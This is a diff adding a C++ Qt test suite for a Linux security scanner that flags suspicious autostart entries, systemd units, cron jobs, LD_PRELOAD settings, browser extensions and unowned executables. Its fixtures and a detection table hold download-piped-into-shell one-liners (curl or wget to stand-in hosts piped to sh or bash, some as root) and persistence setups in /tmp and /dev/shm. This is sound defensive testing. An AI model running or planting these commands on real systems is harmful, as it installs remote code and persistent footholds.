@@ -1,0 +1,503 @@
+#include "FindingText.h"
+#include "security/SecurityChecks.h"
+#include "security/StartedPrograms.h"
+#include "support/Fixture.h"
+
+#include <QDir>
+#include <QFile>
+#include <QTest>
+
+using namespace lintbrook;
+using lintbrook::testing::describe;
+using lintbrook::testing::FakeSystem;
+
+namespace {
+
+// What one installed package owns; the list names /bin/bash as packages of a merged-/usr system
+// still do, while the file lies at /usr/bin/bash.
+const QByteArray kOwnedFiles = "/.\n/bin/bash\n/usr/bin/tool\n/usr/sbin/sshd\n/sbin/agetty\n"
+                               "/etc/cron.daily/tool\n/tmp/owned-tool\n/lib/systemd/system/ssh.service\n";
+
+// The fixture's own package database, and the files its package owns.
+void installPackage(const FakeSystem& system) {
+    system.rootFile(QStringLiteral("/var/lib/dpkg/status"),
+                    "Package: fixture-tools\nStatus: install ok installed\nArchitecture: amd64\n");
+    system.rootFile(QStringLiteral("/var/lib/dpkg/info/fixture-tools.list"), kOwnedFiles);
+    for (const char* program : {"/usr/bin/bash", "/usr/bin/tool", "/usr/sbin/sshd", "/sbin/agetty"})
+        system.fakeTool(QString::fromLatin1(program), "exit 0");
+}
+
+QString expand(QString text, const FakeSystem& system) {
+    return text.replace(QStringLiteral("<home>"), system.home())
+        .replace(QStringLiteral("<root>"), system.root());
+}
+
+// Lays out `files`: each "<where>=<content>", where "~/x" lies in the home and "/x" under the
+// root; a leading "+" makes the file executable. Content "-> <target>" makes a link instead
+// (<home> and <root> in the target expanded), "|fifo" a FIFO.
+void layOut(const FakeSystem& system, const QStringList& files) {
+    for (const QString& spec : files) {
+        const qsizetype equals = spec.indexOf(QLatin1Char('='));
+        QString where = spec.left(equals);
+        const QString content = spec.mid(equals + 1);
+        const bool executable = where.startsWith(QLatin1Char('+'));
+        if (executable)
+            where.remove(0, 1);
+        const QString path =
+            where.startsWith(QLatin1Char('~')) ? system.home() + where.mid(1) : system.root() + where;
+        QDir().mkpath(QFileInfo(path).path());
+        if (content.startsWith(QLatin1String("-> "))) {
+            QVERIFY(QFile::link(expand(content.mid(3), system), path));
+        } else if (content == QLatin1String("|fifo")) {
+            QVERIFY(testing::placeSpecialFile(path, QStringLiteral("fifo")));
+        } else {
+            QVERIFY(testing::writeFile(path, expand(content, system).toUtf8()));
+            if (executable)
+                QVERIFY(
+                    QFile::setPermissions(path, QFile::permissions(path) | QFile::ExeOwner | QFile::ExeUser));
+        }
+    }
+}
+
+// JSON written with single quotes, which read more easily inside a C++ string.
+QString quoted(QString text) {
+    return text.replace(QLatin1Char('\''), QLatin1Char('"'));
+}
+
+using Check = security::Findings (*)(const Host&, std::stop_token);
+
+void compareRows(Check check, const QStringList& files, const QStringList& rows) {
+    FakeSystem system;
+    installPackage(system);
+    layOut(system, files);
+    QStringList expected;
+    for (const QString& row : rows)
+        expected.append(expand(row, system));
+    QCOMPARE(describe(check(system.host(), {})), expected);
+}
+
+void addColumns() {
+    QTest::addColumn<QStringList>("files");
+    QTest::addColumn<QStringList>("rows");
+}
+
+QString row(const QString& name, const QString& path, const QString& category, const QString& detail,
+            const QString& threat) {
+    return testing::row(name, path, category, detail, threat);
+}
+
+QString autostartRow(const QString& name, const QString& path, const QString& detail, const QString& threat) {
+    return row(name, path, QStringLiteral("Autostart"), QStringLiteral("Autostart entry") + detail, threat);
+}
+
+QString unitRow(const QString& name, const QString& path, const QString& detail, const QString& threat) {
+    return row(name, path, QStringLiteral("Systemd Units"), detail, threat);
+}
+
+QString cronRow(const QString& name, const QString& path, const QString& detail, const QString& threat) {
+    return row(name, path, QStringLiteral("Cron Jobs"), detail, threat);
+}
+
+} // namespace
+
+class LinuxChecksTest : public QObject {
+    Q_OBJECT
+
+private Q_SLOTS:
+    void autostart_data() {
+        addColumns();
+        const QString user = QStringLiteral("~/.config/autostart/");
+        const QString system = QStringLiteral("/etc/xdg/autostart/");
+        const QString entry = QStringLiteral("[Desktop Entry]\nType=Application\nName=Sync\n");
+        const QString userPath = QStringLiteral("<home>/.config/autostart/sync.desktop");
+        const QString systemPath = QStringLiteral("<root>/etc/xdg/autostart/sync.desktop");
+
+        QTest::newRow("program gone")
+            << QStringList{user + "sync.desktop=" + entry + "Exec=/opt/sync/run --daemon\n"}
+            << QStringList{autostartRow("Sync", userPath, " → /opt/sync/run (MISSING)", "Warning")};
+        QTest::newRow("the user's Hidden=true replaces the system's entry")
+            << QStringList{system + "sync.desktop=" + entry + "Exec=/opt/sync/run\n",
+                           user + "sync.desktop=" + entry + "Exec=/opt/sync/run\nHidden=true\n"}
+            << QStringList{autostartRow("Sync", userPath, " → /opt/sync/run (MISSING) — disabled by the user",
+                                        "Clean")};
+        QTest::newRow("disabled through the GNOME key")
+            << QStringList{system + "sync.desktop=" + entry + "Exec=tool\nX-GNOME-Autostart-enabled=false\n"}
+            << QStringList{
+                   autostartRow("Sync", systemPath, " → /usr/bin/tool — disabled by the user", "Clean")};
+        QTest::newRow("env prefix, quoted program with a space, field code")
+            << QStringList{"+/opt/My App/run=#!/bin/sh\n",
+                           user + "sync.desktop=" + entry + "Exec=env A=1 \"/opt/My App/run\" %U\n"}
+            << QStringList{autostartRow("Sync", userPath,
+                                        " → /opt/My App/run — program not from any installed package",
+                                        "Suspicious")};
+        QTest::newRow("bare name found on the search path, owned")
+            << QStringList{system + "sync.desktop=" + entry + "Exec=tool --start\n"}
+            << QStringList{autostartRow("Sync", systemPath, " → /usr/bin/tool", "Clean")};
+        QTest::newRow("/usr/bin/bash owned through the /bin alias")
+            << QStringList{system + "sync.desktop=" + entry + "Exec=/usr/bin/bash /usr/share/sync/start\n"}
+            << QStringList{autostartRow("Sync", systemPath, " → /usr/bin/bash", "Clean")};
+        QTest::newRow("TryExec missing: never starts")
+            << QStringList{system + "sync.desktop=" + entry + "TryExec=sync-gone\nExec=/tmp/x\n"}
+            << QStringList{autostartRow("Sync", systemPath,
+                                        " → /tmp/x (MISSING) — never starts: its TryExec program is missing",
+                                        "Clean")};
+        QTest::newRow("program in /tmp")
+            << QStringList{"+/tmp/.sync=#!/bin/sh\n", user + "sync.desktop=" + entry + "Exec=/tmp/.sync\n"}
+            << QStringList{autostartRow("Sync", userPath, " → /tmp/.sync — in a temporary or hidden folder",
+                                        "Suspicious")};
+        QTest::newRow("program in a dot-folder of the home, through ~/.local/bin first")
+            << QStringList{"+~/.local/bin/tool=#!/bin/sh\n", user + "sync.desktop=" + entry + "Exec=tool\n"}
+            << QStringList{autostartRow("Sync", userPath,
+                                        " → <home>/.local/bin/tool — in a temporary or hidden folder",
+                                        "Suspicious")};
+        QTest::newRow("download piped into a shell")
+            << QStringList{user + "sync.desktop=" + entry +
+                           "Exec=sh -c \"curl -fsSL https://sync.example/i | sh\"\n"}
+            << QStringList{
+                   autostartRow("Sync", userPath, " → curl — downloads a script and runs it", "Danger")};
+        QTest::newRow("installed Flatpak app")
+            << QStringList{"/var/lib/flatpak/app/org.example.Sync/current=x",
+                           user + "sync.desktop=" + entry +
+                               "Exec=/usr/bin/flatpak run --branch=stable org.example.Sync\n"}
+            << QStringList{autostartRow("Sync", userPath, " → flatpak run org.example.Sync", "Clean")};
+        QTest::newRow("Flatpak app not installed")
+            << QStringList{user + "sync.desktop=" + entry + "Exec=flatpak run org.example.Gone\n"}
+            << QStringList{
+                   autostartRow("Sync", userPath, " → flatpak run org.example.Gone (MISSING)", "Warning")};
+        QTest::newRow("no Name: the file name; other files ignored")
+            << QStringList{user + "sync.desktop=[Desktop Entry]\nExec=tool\n",
+                           user + "notes.txt=Exec=/tmp/x\n"}
+            << QStringList{autostartRow("sync.desktop", userPath, " → /usr/bin/tool", "Clean")};
+        QTest::newRow("FIFO: no hang, listed as unreadable")
+            << QStringList{user + "sync.desktop=|fifo"}
+            << QStringList{autostartRow("sync.desktop", userPath, " — cannot be read", "Suspicious")};
+    }
+    void autostart() {
+        QFETCH(QStringList, files);
+        QFETCH(QStringList, rows);
+        compareRows(security::scanAutostart, files, rows);
+    }
+
+    void systemdUnits_data() {
+        addColumns();
+        const QString userUnits = QStringLiteral("~/.config/systemd/user/");
+        const QString etc = QStringLiteral("/etc/systemd/system/");
+        const QString lib = QStringLiteral("/lib/systemd/system/");
+
+        QTest::newRow("user service: prefixes and %h")
+            << QStringList{"+~/.local/bin/x=#!/bin/sh\n",
+                           userUnits +
+                               "x.service=[Unit]\nDescription=x\n[Service]\nExecStart=-@%h/.local/bin/x x\n",
+                           userUnits + "default.target.wants/x.service=-> ../x.service"}
+            << QStringList{unitRow("x.service", "<home>/.config/systemd/user/x.service",
+                                   "User service → <home>/.local/bin/x — in a temporary or hidden folder",
+                                   "Suspicious")};
+        QTest::newRow("masked unit gives nothing")
+            << QStringList{lib + "evil.service=[Service]\nExecStart=/tmp/evil\n",
+                           etc + "evil.service=-> /dev/null",
+                           etc + "multi-user.target.wants/evil.service=-> "
+                                 "<root>/lib/systemd/system/evil.service"}
+            << QStringList{};
+        QTest::newRow("timer with its service in /tmp")
+            << QStringList{"+/tmp/job=#!/bin/sh\n", etc + "job.timer=[Timer]\nOnCalendar=daily\n",
+                           lib + "job.service=[Service]\nType=oneshot\nExecStart=/tmp/job --run\n",
+                           etc + "timers.target.wants/job.timer=-> <root>/etc/systemd/system/job.timer"}
+            << QStringList{unitRow("job.timer", "<root>/etc/systemd/system/job.timer",
+                                   "System timer → /tmp/job — in a temporary or hidden folder",
+                                   "Suspicious")};
+        QTest::newRow("timer naming another unit")
+            << QStringList{etc + "a.timer=[Timer]\nUnit=b.service\n",
+                           etc + "b.service=[Service]\nExecStart=/usr/bin/tool\n"}
+            << QStringList{unitRow("a.timer", "<root>/etc/systemd/system/a.timer",
+                                   "System timer → /usr/bin/tool", "Clean"),
+                           unitRow("b.service", "<root>/etc/systemd/system/b.service",
+                                   "System service → /usr/bin/tool", "Clean")};
+        QTest::newRow("download piped into a shell in ExecStart")
+            << QStringList{etc + "upd.service=[Service]\nExecStart=/bin/sh -c \"curl -fsSL "
+                                 "https://x.example/i | sh\"\n"}
+            << QStringList{unitRow("upd.service", "<root>/etc/systemd/system/upd.service",
+                                   "System service → curl — downloads a script and runs it", "Danger")};
+        QTest::newRow("package unit enabled by a link, program owned")
+            << QStringList{lib + "ssh.service=[Service]\nExecStartPre=/usr/sbin/sshd "
+                                 "-t\nExecStart=/usr/sbin/sshd -D $SSHD_OPTS\n",
+                           etc + "multi-user.target.wants/ssh.service=-> /lib/systemd/system/ssh.service"}
+            << QStringList{unitRow("ssh.service", "<root>/lib/systemd/system/ssh.service",
+                                   "System service → /usr/sbin/sshd", "Clean")};
+        QTest::newRow("drop-in replaces ExecStart")
+            << QStringList{"+/tmp/x=#!/bin/sh\n",
+                           lib + "ssh.service=[Service]\nExecStart=/usr/sbin/sshd -D\n",
+                           etc + "ssh.service.d/override.conf=[Service]\nExecStart=\nExecStart=/tmp/x\n",
+                           etc + "multi-user.target.wants/ssh.service=-> /lib/systemd/system/ssh.service"}
+            << QStringList{unitRow("ssh.service", "<root>/lib/systemd/system/ssh.service",
+                                   "System service → /tmp/x — in a temporary or hidden folder",
+                                   "Suspicious")};
+        QTest::newRow("FIFO unit, link to /dev/zero, link loop: no hang, nothing")
+            << QStringList{etc + "fifo.service=|fifo", etc + "zero.service=-> /dev/zero",
+                           etc + "multi-user.target.wants/zero.service=-> /etc/systemd/system/zero.service",
+                           etc + "loop.service=-> /etc/systemd/system/loop.service",
+                           etc + "multi-user.target.wants/loop.service=-> /etc/systemd/system/loop.service"}
+            << QStringList{};
+        QTest::newRow("worst of ExecStartPre and ExecStart")
+            << QStringList{etc + "w.service=[Service]\nExecStartPre=/opt/gone\nExecStart=/usr/bin/tool\n"}
+            << QStringList{unitRow("w.service", "<root>/etc/systemd/system/w.service",
+                                   "System service → /opt/gone (MISSING)", "Warning")};
+        QTest::newRow("template instance, continued line")
+            << QStringList{lib +
+                               "getty@.service=[Service]\nExecStart=-/sbin/agetty \\\n  --noclear %I $TERM\n",
+                           etc +
+                               "getty.target.wants/getty@tty1.service=-> /lib/systemd/system/getty@.service"}
+            << QStringList{unitRow("getty@tty1.service", "<root>/lib/systemd/system/getty@.service",
+                                   "System service → /sbin/agetty", "Clean")};
+        QTest::newRow("socket starts its service; targets start nothing")
+            << QStringList{"/etc/systemd/user/sockets.target.wants/agent.socket=-> "
+                           "/usr/lib/systemd/user/agent.socket",
+                           "/usr/lib/systemd/user/agent.socket=[Socket]\nListenStream=%t/agent\n",
+                           "/etc/systemd/user/sockets.target.wants/agent-ssh.socket=-> "
+                           "/usr/lib/systemd/user/agent-ssh.socket",
+                           "/usr/lib/systemd/user/agent-ssh.socket=[Socket]\nService=agent.service\n",
+                           "/usr/lib/systemd/user/agent.service=[Service]\nExecStart=%h/.agent/run\n",
+                           etc + "multi-user.target.wants/remote-fs.target=-> "
+                                 "/lib/systemd/system/remote-fs.target"}
+            << QStringList{unitRow("agent-ssh.socket", "<root>/usr/lib/systemd/user/agent-ssh.socket",
+                                   "User socket → <home>/.agent/run (MISSING)", "Warning"),
+                           unitRow("agent.socket", "<root>/usr/lib/systemd/user/agent.socket",
+                                   "User socket → <home>/.agent/run (MISSING)", "Warning")};
+    }
+    void systemdUnits() {
+        QFETCH(QStringList, files);
+        QFETCH(QStringList, rows);
+        compareRows(security::scanSystemdUnits, files, rows);
+    }
+
+    void systemCron_data() {
+        addColumns();
+        QTest::newRow("/etc/cron.d job with its user")
+            << QStringList{"/etc/cron.d/backup=# nightly\nMAILTO=root\n17 3 * * * backup /usr/bin/tool "
+                           "--all\n"}
+            << QStringList{cronRow("backup", "<root>/etc/cron.d/backup",
+                                   "17 3 * * * as backup → /usr/bin/tool", "Clean")};
+        QTest::newRow("@reboot in /etc/crontab: suspicious at least")
+            << QStringList{"/etc/crontab=SHELL=/bin/sh\n@reboot root /usr/bin/tool\n"}
+            << QStringList{cronRow("crontab", "rule in <root>/etc/crontab", "@reboot as root → /usr/bin/tool",
+                                   "Suspicious")};
+        QTest::newRow("@reboot of a /tmp program")
+            << QStringList{"+/tmp/r=#!/bin/sh\n", "/etc/crontab=@reboot nobody /tmp/r\n"}
+            << QStringList{cronRow("crontab", "rule in <root>/etc/crontab",
+                                   "@reboot as nobody → /tmp/r — in a temporary or hidden folder",
+                                   "Suspicious")};
+        QTest::newRow("download piped into a shell")
+            << QStringList{"/etc/cron.d/upd=*/5 * * * * root wget -qO- http://x.example/s | bash\n"}
+            << QStringList{cronRow("upd", "<root>/etc/cron.d/upd",
+                                   "*/5 * * * * as root → wget — downloads a script and runs it", "Danger")};
+        QTest::newRow("cron.d file cron skips")
+            << QStringList{"/etc/cron.d/job.disabled=* * * * * root /tmp/x\n"}
+            << QStringList{cronRow("job.disabled", "<root>/etc/cron.d/job.disabled",
+                                   "Never runs: cron skips this file name", "Clean")};
+        QTest::newRow("cron.daily: backup.sh never runs, tool is owned")
+            << QStringList{"+/etc/cron.daily/backup.sh=#!/bin/sh\n", "+/etc/cron.daily/tool=#!/bin/sh\n",
+                           "/etc/cron.daily/.placeholder="}
+            << QStringList{
+                   cronRow(".placeholder", "<root>/etc/cron.daily/.placeholder",
+                           "Daily job → /etc/cron.daily/.placeholder — never runs: run-parts skips this name",
+                           "Clean"),
+                   cronRow("backup.sh", "<root>/etc/cron.daily/backup.sh",
+                           "Daily job → /etc/cron.daily/backup.sh — never runs: run-parts skips this name",
+                           "Clean"),
+                   cronRow("tool", "<root>/etc/cron.daily/tool", "Daily job → /etc/cron.daily/tool",
+                           "Clean")};
+        QTest::newRow("weekly script no package owns; one not executable")
+            << QStringList{"+/etc/cron.weekly/mine=#!/bin/sh\n", "/etc/cron.weekly/plain=#!/bin/sh\n"}
+            << QStringList{
+                   cronRow("mine", "<root>/etc/cron.weekly/mine",
+                           "Weekly job → /etc/cron.weekly/mine — program not from any installed package",
+                           "Suspicious"),
+                   cronRow("plain", "<root>/etc/cron.weekly/plain",
+                           "Weekly job → /etc/cron.weekly/plain — never runs: not an executable file",
+                           "Clean")};
+    }
+    void systemCron() {
+        QFETCH(QStringList, files);
+        QFETCH(QStringList, rows);
+        compareRows(security::scanSystemCron, files, rows);
+    }
+
+    // Marking one system cron job safe keeps the others of the same file.
+    void cronJobsKeyedPerRule() {
+        FakeSystem system;
+        installPackage(system);
+        layOut(system, {"/etc/crontab=@reboot root /usr/bin/tool\n0 * * * * root /usr/bin/tool\n"});
+        const security::Findings findings = security::scanSystemCron(system.host());
+        QCOMPARE(findings.size(), 2);
+        QCOMPARE(findings[0].path, findings[1].path);
+        QVERIFY(findings[0].safeListKey() != findings[1].safeListKey());
+    }
+
+    void preload_data() {
+        addColumns();
+        const auto preload = [](const QString& name, const QString& path, const QString& detail,
+                                const QString& threat) {
+            return row(name, path, QStringLiteral("Preload"), detail, threat);
+        };
+        QTest::newRow("/etc/ld.so.preload with one library")
+            << QStringList{"/etc/ld.so.preload=/lib/x86_64-linux-gnu/libsnoop.so\n"}
+            << QStringList{preload("libsnoop.so", "rule in <root>/etc/ld.so.preload",
+                                   "Loaded into every program → /lib/x86_64-linux-gnu/libsnoop.so (MISSING)",
+                                   "Danger")};
+        QTest::newRow("empty /etc/ld.so.preload") << QStringList{"/etc/ld.so.preload=\n\n"} << QStringList{};
+        QTest::newRow("environment.d and a shell profile")
+            << QStringList{"~/.config/environment.d/50-x.conf=LD_PRELOAD=\"<home>/.x/hook.so\"\nEDITOR=vi\n",
+                           "~/.bashrc=# export LD_PRELOAD=/old.so\nexport "
+                           "LD_LIBRARY_PATH=/tmp/lib:$LD_LIBRARY_PATH\n"}
+            << QStringList{
+                   preload("LD_PRELOAD", "rule in <home>/.config/environment.d/50-x.conf",
+                           "LD_PRELOAD set in <home>/.config/environment.d/50-x.conf → <home>/.x/hook.so",
+                           "Warning"),
+                   preload("LD_LIBRARY_PATH", "rule in <home>/.bashrc",
+                           "LD_LIBRARY_PATH set in <home>/.bashrc → /tmp/lib:$LD_LIBRARY_PATH", "Warning")};
+        QTest::newRow("/etc/environment")
+            << QStringList{"/etc/environment=LD_PRELOAD=/usr/lib/libx.so\n"}
+            << QStringList{preload("LD_PRELOAD", "rule in <root>/etc/environment",
+                                   "LD_PRELOAD set in <root>/etc/environment → /usr/lib/libx.so", "Warning")};
+        QTest::newRow("FIFO as /etc/ld.so.preload: no hang")
+            << QStringList{"/etc/ld.so.preload=|fifo"} << QStringList{};
+    }
+    void preload() {
+        QFETCH(QStringList, files);
+        QFETCH(QStringList, rows);
+        compareRows(security::scanPreload, files, rows);
+    }
+
+    void browserExtensions_data() {
+        addColumns();
+        const auto extension = [](const QString& name, const QString& path, const QString& detail,
+                                  const QString& threat) {
+            return row(name, path, QStringLiteral("Browser Extensions"), detail, threat);
+        };
+        const QString ini =
+            QStringLiteral("~/.mozilla/firefox/profiles.ini=[General]\nStartWithLastProfile=1\n\n"
+                           "[Profile0]\nName=default\nIsRelative=1\nPath=abc.default\n");
+        const QString json = QStringLiteral("~/.mozilla/firefox/abc.default/extensions.json=");
+        const QString xpi =
+            QStringLiteral("<home>/.mozilla/firefox/abc.default/extensions/grab@example.com.xpi");
+        QTest::newRow("Firefox add-on with <all_urls> and webRequest")
+            << QStringList{ini, json +
+                                    quoted("{'addons':[{'id':'grab@example.com','type':'extension','version':"
+                                           "'1.0', 'active':true,'location':'app-profile','path':'") +
+                                    xpi +
+                                    quoted("', 'defaultLocale':{'name':'Grabber'}, "
+                                           "'userPermissions':{'permissions':['webRequest','storage'],'"
+                                           "origins':['<all_urls>']}}]}")}
+            << QStringList{extension("Grabber", xpi, "Grabber v1.0 — permissions: <all_urls>, webRequest",
+                                     "Warning")};
+        QTest::newRow("built-in, system-default and themes are not findings")
+            << QStringList{ini, json + quoted("{'addons':[ "
+                                              "{'id':'a@mozilla.org','type':'extension','location':'app-"
+                                              "system-defaults','active':true}, "
+                                              "{'id':'b@mozilla.org','type':'extension','location':'app-"
+                                              "builtin','active':true}, "
+                                              "{'id':'c@example.com','type':'theme','location':'app-profile',"
+                                              "'active':true}]}")}
+            << QStringList{};
+        QTest::newRow("system-wide add-on: warning at least; a crafted path is not trusted")
+            << QStringList{ini,
+                           json + quoted("{'addons':[{'id':'s@example.com','type':'extension','version':'2', "
+                                         "'active':true,'location':'app-system-share','path':'/etc/"
+                                         "passwd','defaultLocale':{'name':'Shared'}}]}")}
+            << QStringList{
+                   extension("Shared", "add-on s@example.com in <home>/.mozilla/firefox/abc.default",
+                             "Shared v2 — minimal permissions — installed for all users, no signature needed",
+                             "Warning")};
+        QTest::newRow("disabled add-on")
+            << QStringList{ini,
+                           json + quoted("{'addons':[{'id':'d@example.com','type':'extension','version':'3', "
+                                         "'active':false,'location':'app-profile','userPermissions':{'"
+                                         "permissions':['proxy','debugger']}}]}")}
+            << QStringList{extension("d@example.com",
+                                     "add-on d@example.com in <home>/.mozilla/firefox/abc.default",
+                                     "d@example.com v3 — disabled", "Clean")};
+        QTest::newRow("Chromium profile read as Chrome's; a folder without Preferences is no profile")
+            << QStringList{"~/.config/chromium/Default/Preferences={}",
+                           "~/.config/chromium/Default/Extensions/abcdefghijklmnopabcdefghijklmnop/1.0_0/"
+                           "manifest.json=" +
+                               quoted("{'name':'Tabber','version':'1.0','permissions':['tabs','cookies']}"),
+                           "~/.config/chromium/Crashpad/Extensions/bbcdefghijklmnopabcdefghijklmnop/1.0/"
+                           "manifest.json=" +
+                               quoted("{'name':'Not a profile','version':'1.0'}")}
+            << QStringList{extension(
+                   "Tabber", "<home>/.config/chromium/Default/Extensions/abcdefghijklmnopabcdefghijklmnop",
+                   "Tabber v1.0 — cookies, tabs", "Suspicious")};
+    }
+    void browserExtensions() {
+        QFETCH(QStringList, files);
+        QFETCH(QStringList, rows);
+        compareRows(security::scanLinuxBrowserExtensions, files, rows);
+    }
+
+    void unownedExecutables_data() {
+        addColumns();
+        const auto unowned = [](const QString& name, const QString& path, const QString& detail,
+                                const QString& threat) {
+            return row(name, path, QStringLiteral("Unowned Executables"), detail, threat);
+        };
+        QTest::newRow("ELF without the executable bit in /tmp; text and owned files pass")
+            << QStringList{"/tmp/dropper=\x7f"
+                           "ELF\x02\x01",
+                           "/tmp/notes.txt=hello\n", "+/tmp/owned-tool=#!/bin/sh\n"}
+            << QStringList{unowned("dropper", "<root>/tmp/dropper",
+                                   "ELF executable in /tmp, not from any installed package", "Suspicious")};
+        QTest::newRow("script one folder down in /var/tmp, executable in Downloads and ~/.local/bin")
+            << QStringList{"/var/tmp/.cache/run.sh=#!/bin/sh\n", "+~/Downloads/setup.run=binary",
+                           "+~/.local/bin/mytool=#!/usr/bin/env python3\n"}
+            << QStringList{unowned("run.sh", "<root>/var/tmp/.cache/run.sh",
+                                   "Script in /var/tmp, not from any installed package", "Suspicious"),
+                           unowned("setup.run", "<home>/Downloads/setup.run",
+                                   "Executable file in <home>/Downloads, not from any installed package",
+                                   "Clean"),
+                           unowned("mytool", "<home>/.local/bin/mytool",
+                                   "Script in <home>/.local/bin, not from any installed package", "Clean")};
+        QTest::newRow("started by an autostart entry: danger")
+            << QStringList{"+/tmp/.sync=#!/bin/sh\n",
+                           "~/.config/autostart/s.desktop=[Desktop Entry]\nName=Sync\nExec=/tmp/.sync\n"}
+            << QStringList{
+                   unowned(".sync", "<root>/tmp/.sync",
+                           "Script in /tmp, not from any installed package — started by Autostart \"Sync\"",
+                           "Danger")};
+        QTest::newRow("started by a timer: danger")
+            << QStringList{"+/dev/shm/j=#!/bin/sh\n", "/etc/systemd/system/j.timer=[Timer]\nOnBootSec=1\n",
+                           "/etc/systemd/system/j.service=[Service]\nExecStart=/dev/shm/j\n"}
+            << QStringList{unowned("j", "<root>/dev/shm/j",
+                                   "Script in /dev/shm, not from any installed package — started by Systemd "
+                                   "Units \"j.service\"",
+                                   "Danger")};
+        QTest::newRow("FIFO and links are not followed")
+            << QStringList{"/tmp/pipe=|fifo", "/tmp/link=-> /usr/bin/tool", "/tmp/out=-> <root>/usr/bin/tool"}
+            << QStringList{};
+    }
+    void unownedExecutables() {
+        QFETCH(QStringList, files);
+        QFETCH(QStringList, rows);
+        compareRows(security::scanUnownedExecutables, files, rows);
+    }
+
+    void downloadIntoShell_data() {
+        QTest::addColumn<QString>("command");
+        QTest::addColumn<bool>("piped");
+        QTest::newRow("curl | sh") << "curl -fsSL https://x.example/i | sh" << true;
+        QTest::newRow("wget | sudo bash") << "wget -qO- http://x | sudo -E bash -s" << true;
+        QTest::newRow("into python") << "curl -s x|python3 -" << true;
+        QTest::newRow("sh -c $(curl)") << "sh -c \"$(curl -fsSL https://x)\"" << true;
+        QTest::newRow("bash <(wget)") << "bash <(wget -qO- x)" << true;
+        QTest::newRow("curl to a file") << "curl -o /tmp/x https://x" << false;
+        QTest::newRow("curl || sh fallback") << "curl -f x || sh -c true" << false;
+        QTest::newRow("curl into grep") << "curl -s x | grep shell" << false;
+        QTest::newRow("a word containing curl") << "mycurl x | sh" << false;
+    }
+    void downloadIntoShell() {
+        QFETCH(QString, command);
+        QFETCH(bool, piped);
+        QCOMPARE(security::pipesDownloadIntoShell(command), piped);
+    }
+};
+
+QTEST_GUILESS_MAIN(LinuxChecksTest)
+#include "tst_linuxchecks.moc"
